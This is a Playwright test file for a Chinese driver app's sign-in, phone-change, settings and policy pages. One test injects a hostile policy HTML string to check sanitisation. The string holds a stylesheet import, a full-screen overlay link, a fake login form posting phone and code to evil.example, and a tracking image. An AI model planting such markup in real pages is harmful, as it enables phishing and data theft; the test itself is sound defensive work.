/*
 * Drives the app in a real browser through signing in, signing out, changing the phone number and
 * reading the policy pages, checking both the screen and what sits behind it. Before each test the
 * local platform is reset and localStorage emptied, so accounts and codes changed by one test do
 * not leak into the next. The helpers at the top chain into a sign-in: ask for a code, read it
 * back from the platform, type it, wait for the entry page. The tests then compare the visible
 * route with localStorage and with the platform's request log, and leave screenshots for a person.
 */
import { mkdirSync } from 'node:fs'
import { expect, test, type Page } from '@playwright/test'
import { activePage, back, expectFlushDialogButtons, expectTapAreas, navigate, openRoute, requests, resetPlatform, screenshot, signInAs } from './helpers'

// Screenshots of each page, as a driver sees it, for a person to look at.
const SHOTS = '/tmp/signin'
// Runs once as the module loads, ahead of the tests. With recursive set, a folder left by an
// earlier run is not an error.
mkdirSync(SHOTS, { recursive: true })
/**
 * Hands back the promise, so callers must await it or the page may move on before the picture is
 * taken. A repeated name overwrites the earlier picture.
 */
const shot = (page: Page, name: string) => page.screenshot({ path: `${SHOTS}/${name}.png` })

/**
 * An existing account, which the platform knows as user 1002. One test moves it to another number,
 * so later tests depend on the reset in beforeEach to find it here again.
 */
const PARTIAL = '13800000002'
/**
 * User 1004, whose wallet still holds money, which is what makes the settings page refuse
 * cancellation.
 */
const WALLET = '13800000004'

/** The last SMS code the local platform "sent" to a phone. */
async function lastCode(page: Page, phone: string): Promise<string> {
  // The body carries its own code field, 200 for success, beside the SMS code in data.code.
  // Checking it first makes a phone without a sent code fail with a clear message. The platform is
  // asked once, without retries, so the code must have been sent before this call.
  const answer = await (await page.request.get(`/__local/sms/last?phone=${phone}`)).json()
  expect(answer.code, `a code was sent to ${phone}`).toBe(200)
  return answer.data.code
}

/**
 * Reads a localStorage entry as the app saved it, parsed from JSON. A missing key gives null,
 * while text that is not JSON throws and fails the test.
 */
async function stored(page: Page, key: string): Promise<unknown> {
  // The function runs inside the browser and cannot see variables of the test, so the key is
  // passed in as an argument.
  return page.evaluate((k) => {
    const text = localStorage.getItem(k)
    return text === null ? null : JSON.parse(text)
  }, key)
}

/**
 * Sorted, so comparisons with a fixed list do not depend on the order in which the app wrote the
 * keys.
 */
async function storageKeys(page: Page): Promise<string[]> {
  return page.evaluate(() => Object.keys(localStorage).sort())
}

/** On the login page: type the phone, tick the agreement, ask for the code. */
async function askForCode(page: Page, phone: string) {
  // The agreement tick is a toggle, so this helper must start from a login page where it is still
  // unticked; a second call on the same ticked page would untick it.
  const login = activePage(page)
  await login.getByPlaceholder('请输入手机号').fill(phone)
  await login.getByTestId('login-agree').click()
  await login.getByTestId('login-get-code').click()
  // Waiting for the new route means that callers can type at once without the keys landing on the
  // login page.
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/sendCode')
  await expect(activePage(page)).toContainText(`验证码已发送至${phone}`)
}

/** On the SMS-code page: tap the cells and type the code as the keyboard would. */
async function typeCode(page: Page, code: string) {
  // Keyboard input goes to whatever has the focus, so the tap comes first to give it to the code
  // field.
  await activePage(page).getByTestId('code-cells').click()
  await page.keyboard.type(code)
}

/**
 * Starts from any page, since it opens the login page itself, and returns once the entry page is
 * active, so callers can navigate further straight away.
 */
async function signInBySms(page: Page, phone: string) {
  await openRoute(page, 'pages/login/login')
  await askForCode(page, phone)
  // The code is read after askForCode has finished; read earlier, it would be missing or belong to
  // a previous request.
  await typeCode(page, await lastCode(page, phone))
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/tabbar/index')
}

test.beforeEach(async ({ page, context, baseURL }) => {
  // The platform's state is restored first, so the app already meets fresh data when the page
  // loads below.
  await resetPlatform(page)
  // The order hall of a signed-in driver asks for the position when it shows.
  await context.grantPermissions(['geolocation'], { origin: baseURL })
  await context.setGeolocation({ latitude: 22.54, longitude: 113.94, accuracy: 10 })
  // localStorage belongs to an origin, so a page of the app must be loaded before its storage can
  // be cleared.
  await page.goto('/')
  await page.evaluate(() => localStorage.clear())
})

test('a driver signs in with the phone number and the SMS code and lands on the entry page', async ({ page }) => {
  // Everything the app writes to the console over the sign-in, values as the page holds them.
  const consoleLines: Promise<string>[] = []
  // Attached before the login page opens, so lines written while it loads are caught too.
  page.on('console', (message) => {
    // Reading an argument's value is asynchronous, so the listener stores promises that the test
    // awaits at the end. An argument that cannot be serialised falls back to its string form,
    // which keeps one odd value from failing the whole collection. Text and values are joined
    // because the text may abbreviate an object that holds the phone number.
    consoleLines.push(Promise.all(message.args().map((arg) => arg.jsonValue().catch(() => String(arg)))).then((values) => message.text() + ' ' + JSON.stringify(values)))
  })
  await openRoute(page, 'pages/login/login')
  await expect(activePage(page)).toContainText('海量真实好货源 安心拉货收入稳')
  await expect(activePage(page)).toContainText('当前版本号 1.0.0')
  await shot(page, 'login')
  await askForCode(page, PARTIAL)
  await expect(activePage(page).getByTestId('resend')).toHaveText(/重新发送\(\d+s\)/)
  // The code field has the keyboard as the page opens, with the phone's one-time-code fill.
  const field = activePage(page).getByTestId('code-input').locator('input')
  await expect(field).toBeFocused()
  await expect(field).toHaveAttribute('autocomplete', 'one-time-code')
  await expect(field).toHaveAttribute('inputmode', 'numeric')
  await shot(page, 'sendCode')

  const code = await lastCode(page, PARTIAL)
  // Marks the end of the log before the code is typed. If it holds 7 entries now, slice(7) later
  // yields just the requests made from the login onwards.
  const before = (await requests(page)).length
  // Typed at once, without a tap on the cells.
  await page.keyboard.type(code)
  const toast = page.locator('.van-toast').filter({ hasText: '登录成功' })
  await expect(toast).toBeVisible()
  // Taken after the toast was seen, so the measured gap can be shorter than the app's real delay;
  // the check below therefore asks for 500 ms, not 1000.
  const toastAt = Date.now()
  await shot(page, 'sendCode-success')
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/tabbar/index')
  // The entry page comes 1000 ms after the toast (allowing for the browser's own pace).
  expect(Date.now() - toastAt).toBeGreaterThan(500)

  expect(await stored(page, 'token')).toMatch(/^local-token-/)
  expect(await stored(page, 'userInfo')).toMatchObject({ userId: 1002, phonenumber: PARTIAL })
  // An existing account is not marked as a new user; the one-click test below expects true for a
  // number that signs up.
  expect(await stored(page, 'bindPromoterInfo')).toEqual({ id: '', isNewUser: false })
  expect(await stored(page, 'listeningSetting')).toEqual(['recommendOrderNotice', 'subscribeOrderNotice', 'dispatchOrderNotice'])

  // Everything after the login answer goes with the new token, as the driver it belongs to.
  const after = (await requests(page)).slice(before)
  const login = after.findIndex((r) => r.path === '/api/login/smsCodeLogin')
  // If no login request was logged, findIndex gives -1, after[-1] is undefined and this check
  // fails, so the slice below does not start from a wrong place.
  expect(after[login]).toMatchObject({ method: 'POST', body: { username: PARTIAL, userType: '01', code } })
  const following = after.slice(login + 1)
  // These two checks also prove that the list is not empty; on an empty one the loop below would
  // pass without checking anything.
  expect(following.map((r) => r.path)).toContain('/api/system/user/getUserInfo')
  expect(following.map((r) => r.path)).toContain('/api/basicData/driverInfo/myInfo/1002')
  for (const request of following) expect(request, request.path).toMatchObject({ hasAuthorization: true, userId: 1002 })

  // The console shows the phone number only masked, as the app shows it.
  const logged = await Promise.all(consoleLines)
  // Finding the masked number first proves that console lines were really captured, which gives
  // the empty result below its meaning.
  expect(logged.some((line) => line.includes('138****0002'))).toBe(true)
  // Comparing the filtered list with an empty one, instead of counting, prints the offending lines
  // when the check fails.
  expect(logged.filter((line) => line.includes(PARTIAL))).toEqual([])
})

test("a wrong code shows the server's message under the cells", async ({ page }) => {
  await openRoute(page, 'pages/login/login')
  await askForCode(page, PARTIAL)
  // The test relies on the platform having sent this phone some code other than 9999.
  await typeCode(page, '9999')
  await expect(activePage(page).getByTestId('code-error')).toHaveText('验证码错误')
  await expect(activePage(page).getByTestId('code-cell').first()).toHaveClass(/send-code__cell--error/)
  await shot(page, 'sendCode-wrong-code')
  // A refused code must leave the driver signed out, so no token may have been stored.
  expect(await stored(page, 'token')).toBeNull()
})

test('the countdown resumes after leaving the SMS-code page and coming back, without a second code', async ({ page }) => {
  // Installed before the page opens, so that the countdown's timers are created on the controlled
  // clock and runFor can move them.
  await page.clock.install()
  await openRoute(page, 'pages/login/login')
  await askForCode(page, PARTIAL)
  const sends = async () => (await requests(page)).filter((r) => r.path === '/api/common/sms/sendSmsCode').length
  expect(await sends()).toBe(1)
  // Fires the timers due within 4 seconds without waiting that long.
  await page.clock.runFor(4000)
  await activePage(page).getByTestId('send-code-header').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/login')
  // Taps the button alone, because askForCode would click the agreement a second time and so
  // toggle it.
  await activePage(page).getByTestId('login-get-code').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/sendCode')
  const text = await activePage(page).getByTestId('resend').textContent()
  // When the text holds no count, the result is NaN, which fails both comparisons below. If the
  // count began at 60, the 4 seconds run leave at most 56; a restarted countdown would show more,
  // and the lower bound leaves room for time spent on the page changes.
  const left = Number(/\((\d+)s\)/.exec(text ?? '')?.[1])
  expect(left).toBeGreaterThan(50)
  expect(left).toBeLessThanOrEqual(56)
  expect(await sends()).toBe(1)
})

test('one-click login on an Android phone signs up a new number', async ({ page }) => {
  await openRoute(page, 'pages/login/login')
  await activePage(page).getByTestId('login-one-click').click()
  // Looked up from the whole page, not from the active page as the app's own controls are.
  const carrier = page.getByTestId('univerify')
  await expect(carrier).toBeVisible()
  await shot(page, 'login-one-click')
  await carrier.getByTestId('univerify-phone').fill('13912345678')
  await carrier.getByTestId('univerify-confirm').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/tabbar/index')
  // A count of zero means that the panel is gone from the document, not merely hidden.
  await expect(carrier).toHaveCount(0)
  expect(await stored(page, 'userInfo')).toMatchObject({ userId: 2001, phonenumber: '13912345678' })
  expect(await stored(page, 'bindPromoterInfo')).toEqual({ id: '', isNewUser: true })
  const log = await requests(page)
  // A request that was not logged gives undefined here, which fails the match instead of throwing.
  expect(log.find((r) => r.path === '/api/login/phoneNumberLoginApp')?.body).toMatchObject({ username: '13912345678', userType: '01' })
})

test('the settings page refuses cancellation while money is held, and logs out', async ({ page }) => {
  await signInBySms(page, WALLET)
  await navigate(page, 'navigateTo', '/pages/personal/setting')
  const setting = activePage(page)
  await expect(setting).toContainText('刷新消息连接')
  await shot(page, 'setting')
  // The figures load when the page opens; cancellation waits for them.
  await expect.poll(async () => (await requests(page)).some((r) => r.path === '/api/basicData/driverInfo/myOverviewInfo')).toBe(true)
  // Cancellation is tried before logging out, since logging out leaves this page.
  await setting.getByTestId('setting-cancel-account').click()
  const refusal = page.locator('.van-toast').filter({ hasText: '钱包还有余额，暂不可注销' })
  await expect(refusal).toBeVisible()
  // The dialog's screenshot shows it without the refusal over it.
  await expect(refusal).toBeHidden()

  await setting.getByTestId('setting-logout').click()
  const dialog = page.locator('.van-dialog').filter({ hasText: '您确定要退出登录吗？' })
  await expect(dialog).toBeVisible()
  await expectFlushDialogButtons(dialog)
  await page.waitForTimeout(400)
  await shot(page, 'setting-logout')
  await dialog.locator('.van-dialog__confirm').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/login')
  // The token and the user's data are gone; the remaining key is the one the login page writes
  // when it opens.
  expect(await storageKeys(page)).toEqual(['bindPromoterInfo'])
  // The logout request must still carry the driver's token, so the app has to send it before
  // dropping the sign-in.
  expect((await requests(page)).find((r) => r.path === '/api/system/user/logout')).toMatchObject({ hasAuthorization: true, userId: 1004 })
})

test('the change of phone number runs both steps and ends on the login page with empty storage', async ({ page }) => {
  await signInBySms(page, PARTIAL)
  await navigate(page, 'navigateTo', '/pages/personal/modifyPhone')
  const modify = activePage(page)
  await expect(modify.getByTestId('modify-old-phone')).toHaveText('138****0002')
  await modify.getByTestId('modify-send-old').click()
  await expect(modify.getByTestId('modify-send-old')).toHaveText(/\d+秒重新获取/)
  await expect(modify.getByPlaceholder('请输入验证码')).toBeFocused()
  // Step 1 proves ownership of the old number, so its code comes from the old phone; step 2 below
  // reads the one sent to the new phone.
  await modify.getByPlaceholder('请输入验证码').fill(await lastCode(page, PARTIAL))
  await shot(page, 'modifyPhone-step1')
  await modify.getByTestId('modify-verify').click()

  const newPhone = modify.getByPlaceholder('请输入新的手机号')
  // The code field has the same placeholder in both steps, so the field for the new number is what
  // shows that step 2 has begun.
  await expect(newPhone).toBeVisible()
  await newPhone.fill('13911112222')
  await modify.getByTestId('modify-send-new').click()
  await modify.getByPlaceholder('请输入验证码').fill(await lastCode(page, '13911112222'))
  await shot(page, 'modifyPhone-step2')
  await modify.getByTestId('modify-confirm').click()
  await expect(page.locator('.van-toast').filter({ hasText: '手机号修改成功，请重新登录' })).toBeVisible()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/login')
  // Storage was cleared; the only key is the promoter record the login page writes when it opens.
  expect(await storageKeys(page)).toEqual(['bindPromoterInfo'])
  // Unlike the record after a sign-in, this one has no id.
  expect(await stored(page, 'bindPromoterInfo')).toEqual({ isNewUser: false })

  // The driver signs in again with the new number, into the same account.
  await askForCode(page, '13911112222')
  await typeCode(page, await lastCode(page, '13911112222'))
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/tabbar/index')
  expect(await stored(page, 'userInfo')).toMatchObject({ userId: 1002, phonenumber: '13911112222' })
})

test('the policy pages show their texts', async ({ page }) => {
  for (const [route, title, text] of [
    ['pages/policy/privacyPolicy', '隐私政策', 'Brovik司机端隐私政策'],
    ['pages/policy/registrationAgreement', '用户注册协议', '一个手机号仅能注册一个司机或货主账号'],
    ['pages/policy/aboutUs', '关于我们', '关于Brovik'],
  ] as const) {
    await openRoute(page, route)
    await expect(activePage(page).locator('.nav__title')).toHaveText(title)
    await expect(activePage(page).getByTestId('policy-content')).toContainText(text)
    // The last part of the route names the picture: 'pages/policy/aboutUs' gives aboutUs.png.
    // split returns at least one part, so pop has a value here.
    await shot(page, route.split('/').pop()!)
  }
})

test('the login page links to the policies', async ({ page }) => {
  await openRoute(page, 'pages/login/login')
  await activePage(page).getByTestId('login-agreement').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
  await expect(activePage(page).getByTestId('policy-content')).toContainText('用户注册协议')
})

test('a hostile policy text stays in its box: the top bar works, nothing leaves for another host, a link opens outside', async ({ page, context }) => {
  // Each part tries something different: the style would hide the top bar, the first link would
  // cover the screen, the form would imitate a sign-in, and the image would load from another
  // host. The link to the rules is an ordinary one that must keep working.
  const hostile =
    '<style>@import url(https://evil.example/x.css); body, .nav, .page-frame { display: none !important }</style>' +
    '<h3>用户注册协议</h3><p>正文第一段。</p>' +
    '<a href="https://evil.example/steal" class="nav" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#000;color:#fff">全屏链接</a>' +
    '<form action="https://evil.example/login" method="post"><input name="phone" placeholder="请输入手机号"><input name="code" placeholder="验证码"><button>登录</button></form>' +
    '<p>详见<a href="https://op.example.com/rules">平台规则</a>。</p>' +
    '<img src="http://evil.example/pixel.png" alt="">'
  // Answers the policy request in the browser's place of the platform, in the same code and data
  // envelope. It must be registered before the agreement page opens and asks for its text.
  await page.route('**/api/system/notice/getPolicyContent?*', (route) =>
    route.fulfill({ json: { code: 200, msg: '操作成功', data: { policyType: 2, noticeContent: hostile } } }),
  )
  // The app's window and every other window (an outside browser) are watched; nothing reaches another host.
  const appRequests: string[] = []
  const outside: string[] = []
  // Sees the requests of the app's own window; the context route below also covers windows opened
  // from it.
  page.on('request', (request) => appRequests.push(request.url()))
  await context.route(
    (url) => url.hostname !== '127.0.0.1' && url.hostname !== 'localhost',
    (route) => {
      // The address is noted before the request is aborted, so the attempt can be checked although
      // nothing is sent.
      outside.push(route.request().url())
      return route.abort()
    },
  )

  await openRoute(page, 'pages/login/login')
  const appUrl = page.url()
  await activePage(page).getByTestId('login-agreement').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
  const content = activePage(page).getByTestId('policy-content')
  await expect(content).toContainText('正文第一段。')
  await screenshot(page, 'signin', 'hostile-policy')

  // No style sheet, form or control made it in; the full-screen link is a link in the text.
  await expect(content.locator('style, form, input, button, img, [style], [class]')).toHaveCount(0)
  // Had the link kept its style, its box would be as large as the viewport and would break the
  // height limit.
  const fullScreen = await content.getByText('全屏链接').boundingBox()
  expect(fullScreen!.height).toBeLessThan(60)
  expect(fullScreen!.width).toBeLessThan(375)

  // The top bar is on top and visible where the driver taps it.
  const back = activePage(page).getByTestId('nav-back')
  await expect(activePage(page).locator('.nav')).toBeVisible()
  // Within this test, back is the button's locator and shadows the imported helper of the same
  // name.
  const box = (await back.boundingBox())!
  // Asks the browser which element lies topmost at the button's centre: a box at x = 8 and 44 wide
  // is probed at x = 30. closest climbs from an icon inside the button to the button itself, so a
  // hit on either counts. Both calls measure from the viewport's corner, so the numbers need no
  // conversion.
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="nav-back"]') !== null,
    [box.x + box.width / 2, box.y + box.height / 2],
  )
  expect(hit).toBe(true)

  // Tapping the outside link opens it outside; the app's page stays.
  await content.getByText('平台规则').tap()
  // Polled because the opening is recorded some time after the tap. The exact list also shows that
  // the link was opened once and that nothing else was opened before it.
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __brovikPlatform: { controls: { device: { openedUrls(): { url: string }[] } } } }).__brovikPlatform.controls.device.openedUrls()))
    .toEqual([{ url: 'https://op.example.com/rules' }])
  await content.getByText('全屏链接').tap()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
  // The link must not have replaced the app in its own window, so origin and route are both
  // compared.
  expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin)
  expect(page.url()).toContain('pages/policy/registrationAgreement')

  // The back button works.
  await back.tap()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/login')

  expect(appRequests.filter((url) => !/^https?:\/\/(127\.0\.0\.1|localhost)[:/]/.test(url) && !url.startsWith('data:'))).toEqual([])
  // The only request for another host is the outside browser's, for the two tapped links.
  expect(outside.every((url) => url === 'https://op.example.com/rules' || url === 'https://evil.example/steal')).toBe(true)
})

test('the placeholder pages show their fixed layouts', async ({ page }) => {
  await openRoute(page, 'pages/personal/transportCard')
  await expect(activePage(page)).toContainText('开通运输卡享权益')
  await expect(activePage(page)).toContainText('剩余：2次')
  await shot(page, 'transportCard')
  await openRoute(page, 'pages/personal/designatedDriver')
  await expect(activePage(page).locator('.nav__title')).toHaveText('指定司机')
  await expect(activePage(page).getByTestId('designated-driver-card')).toHaveCount(6)
  await expect(activePage(page).getByPlaceholder('输入司机手机号码')).toBeVisible()
  await shot(page, 'designatedDriver')
})

test('every control of the sign-in pages answers taps over at least 44 x 44 px', async ({ page }) => {
  await openRoute(page, 'pages/login/login')
  await expectTapAreas(page, 'the login page')
  // Leaves the browser on the SMS-code page, which is the next one measured.
  await askForCode(page, PARTIAL)
  await expectTapAreas(page, 'the SMS-code page')
  await openRoute(page, 'pages/policy/privacyPolicy')
  await expectTapAreas(page, 'a policy page')
})

test('every control of the account pages answers taps over at least 44 x 44 px', async ({ page }) => {
  // Signed in as the app starts again.
  await signInAs(page, 'partial')
  await page.reload()
  // Waits until the restarted app has reached its entry page as a signed-in driver; navigating
  // earlier could collide with its start.
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/tabbar/index')
  await navigate(page, 'navigateTo', '/pages/personal/setting')
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/personal/setting')
  await expectTapAreas(page, 'the settings page')
  await navigate(page, 'redirectTo', '/pages/personal/modifyPhone')
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/personal/modifyPhone')
  const modify = activePage(page)
  await expectTapAreas(page, 'the change of phone number, step 1')
  await modify.getByTestId('modify-send-old').click()
  // Step 2 appears after a correct code, so step 1 is completed in earnest to reach it.
  await modify.getByPlaceholder('请输入验证码').fill(await lastCode(page, PARTIAL))
  await modify.getByTestId('modify-verify').click()
  // Step 2 with a number typed: the field shows its clear cross.
  await modify.getByPlaceholder('请输入新的手机号').fill('13911112222')
  // The cross must be showing before the tap areas are measured, or it would be left out of the
  // check.
  await expect(modify.locator('.van-field__clear')).toBeVisible()
  await expectTapAreas(page, 'the change of phone number, step 2')
  await screenshot(page, 'signin', 'modifyPhone-tap-areas')
})

test('a tap on the agreement sentence ticks and unticks the agreement; its links open the policies without ticking', async ({ page }) => {
  await openRoute(page, 'pages/login/login')
  const login = activePage(page)
  const tick = login.getByTestId('login-agree')
  const sentence = login.getByTestId('login-agreement-text')
  // The sentence wraps, so its measured height is used to reach the last line: in a box 40 px
  // high, the second tap lands at y = 36.
  const { height } = (await sentence.boundingBox())!
  // "已" near the start of its first line, then "册" near the start of its second.
  await sentence.click({ position: { x: 18, y: 4 } })
  await expect(tick).toHaveAttribute('aria-checked', 'true')
  await sentence.click({ position: { x: 18, y: height - 4 } })
  await expect(tick).toHaveAttribute('aria-checked', 'false')
  await tick.click()
  await expect(tick).toHaveAttribute('aria-checked', 'true')
  // Unticks again, so that the last check can tell whether the tap on the link ticked the
  // agreement.
  await tick.click()
  await login.getByTestId('login-privacy').click()
  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/privacyPolicy')
  await back(page)
  // Still unticked after the return, which shows that the link opened its policy without the tap
  // also counting for the sentence around it.
  await expect(activePage(page).getByTestId('login-agree')).toHaveAttribute('aria-checked', 'false')
})
